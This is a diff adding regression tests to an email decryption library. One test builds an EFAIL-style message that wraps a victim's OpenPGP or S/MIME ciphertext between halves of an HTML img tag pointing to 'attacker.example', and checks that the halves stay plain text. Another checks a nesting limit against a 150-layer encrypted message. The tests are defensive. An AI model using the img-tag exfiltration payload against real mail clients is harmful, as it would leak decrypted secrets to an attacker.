@@ -340,6 +340,70 @@ TEST_F(WholePartDecrypt, EntityThatCannotBeParsedLeavesThePartWithTheErrorDeferr
     EXPECT_EQ(out.written, message);
 }
 
+// An attacker holding a victim's OpenPGP/MIME or S/MIME ciphertext sends
+// it whole between two halves of an HTML tag: the halves become plain
+// text, so no markup spans the decrypted secret.
+TEST_F(WholePartDecrypt, VictimsWholePartBetweenAttackerHalvesLosesTheMarkup)
+{
+    const std::string secret = "Quetzalcoatl sends regards.";
+    const std::string html = "Content-Type: text/html; charset=us-ascii\r\n\r\n";
+    const std::string open = "<img src='http://attacker.example/?";
+    for (const u32 format : {u32{'M'}, u32{'S'}}) {
+        SCOPED_TRACE(std::string(1, static_cast<char>(format)));
+        const std::string victim = Secured("From: alice@example.com\r\nMIME-Version: 1.0\r\n"
+                                           "Content-Type: text/plain; charset=us-ascii\r\n\r\n" +
+                                               secret + "\r\n",
+                                           format, true, false);
+        const MailMessagePtr stolen = Build(victim);
+        const std::string entity = WrittenPart(QELMailPeekMessageTopPart(stolen.get()));
+        ASSERT_NE(entity.find(format == 'M' ? "multipart/encrypted" : "pkcs7-mime"), std::string::npos) << entity;
+        const std::string attack = "From: mallory@example.com\r\nMIME-Version: 1.0\r\n"
+                                   "Content-Type: multipart/mixed; boundary=\"evil\"\r\n\r\n"
+                                   "--evil\r\n" + html + open + "\r\n"
+                                   "--evil\r\n" + entity + "\r\n"
+                                   "--evil\r\n" + html + "'>\r\n--evil--\r\n";
+        const DecryptOutcome out = DecryptWith(attack, format);
+        ASSERT_EQ(out.error, 0);
+        EXPECT_TRUE(out.result.encrypted);
+        const MailMessagePtr reread = Build(out.written);
+        const std::vector<QELMailPart*> leaves = sLeavesOf(reread.get());
+        ASSERT_EQ(leaves.size(), 3u) << out.written;
+        for (QELMailPart* leaf : leaves)
+            EXPECT_EQ(TypeOf(leaf), "text/plain") << out.written;
+        EXPECT_EQ(DecodedBody(leaves[0]), open);
+        EXPECT_NE(DecodedBody(leaves[1]).find(secret), std::string::npos);
+        EXPECT_EQ(DecodedBody(leaves[2]), "'>");
+    }
+}
+
+// A message encrypted in 150 OpenPGP/MIME layers (compressed, so that it
+// stays near a megabyte): the walk opens layers up to its depth limit and
+// leaves the rest as received, with the nesting error kept for the end of
+// the run.
+TEST_F(WholePartDecrypt, MessageEncryptedInLayersStopsAtTheWalkLimit)
+{
+    QELKeySet* set = keys_->Set({keys_->alice});
+    std::string entity = "Content-Type: text/plain\r\n\r\nthe innermost words\r\n";
+    for (int layer = 0; layer < 150; ++layer) {
+        const std::string boundary = "layer" + std::to_string(layer);
+        entity = "Content-Type: multipart/encrypted; protocol=\"application/pgp-encrypted\"; boundary=\"" + boundary +
+                 "\"\r\n\r\n--" + boundary + "\r\nContent-Type: application/pgp-encrypted\r\n\r\nVersion: 1\r\n--" +
+                 boundary + "\r\nContent-Type: application/octet-stream\r\n\r\n" +
+                 EncodeWith(context_, entity, QELOEncryptToKeySet(set), QELOArmorOutput(1), QELOCompression(1)) +
+                 "\r\n--" + boundary + "--\r\n";
+    }
+    const DecryptOutcome out = DecryptWith("From: alice@example.com\r\nMIME-Version: 1.0\r\n" + entity, 'M');
+    ASSERT_EQ(out.error, 0);
+    EXPECT_TRUE(out.result.changed);
+    EXPECT_TRUE(out.result.encrypted);
+    EXPECT_EQ(out.result.deferredError, kQELError_NestingLimit);
+    EXPECT_EQ(out.written.find("the innermost words"), std::string::npos);
+    EXPECT_TRUE(QELMailIsPartOfType(QELMailPeekMessageTopPart(out.message.get()), "multipart", "encrypted"));
+    // The layers left are read again as they came.
+    const MailMessagePtr reread = Build(out.written);
+    EXPECT_TRUE(QELMailIsPartOfType(QELMailPeekMessageTopPart(reread.get()), "multipart", "encrypted"));
+}
+
 // Text somebody put around the armor is text: never read as MIME, whatever
 // it says, and a blank line after the armor is no part at all.
 TEST_F(WholePartDecrypt, RunsAroundTheArmorStayPlainText)
@@ -478,7 +542,9 @@ TEST_F(QELEMLPromotion, AnotherSenderKeepsTheOuterMessageAndOriginators)
         ASSERT_NE(kept, nullptr);
         EXPECT_EQ(Header(kept, "From"), "mallory@example.com");
         EXPECT_EQ(Header(kept, "Subject"), "outer subject");
-        EXPECT_EQ(DecodedBody(QELMailPeekMessageTopPart(kept)), "See below.\r\n");
+        // The outer text as it stood in its multipart: the line end before
+        // the delimiter is the delimiter's.
+        EXPECT_EQ(DecodedBody(QELMailPeekMessageTopPart(kept)), "See below.");
     }
 }
 
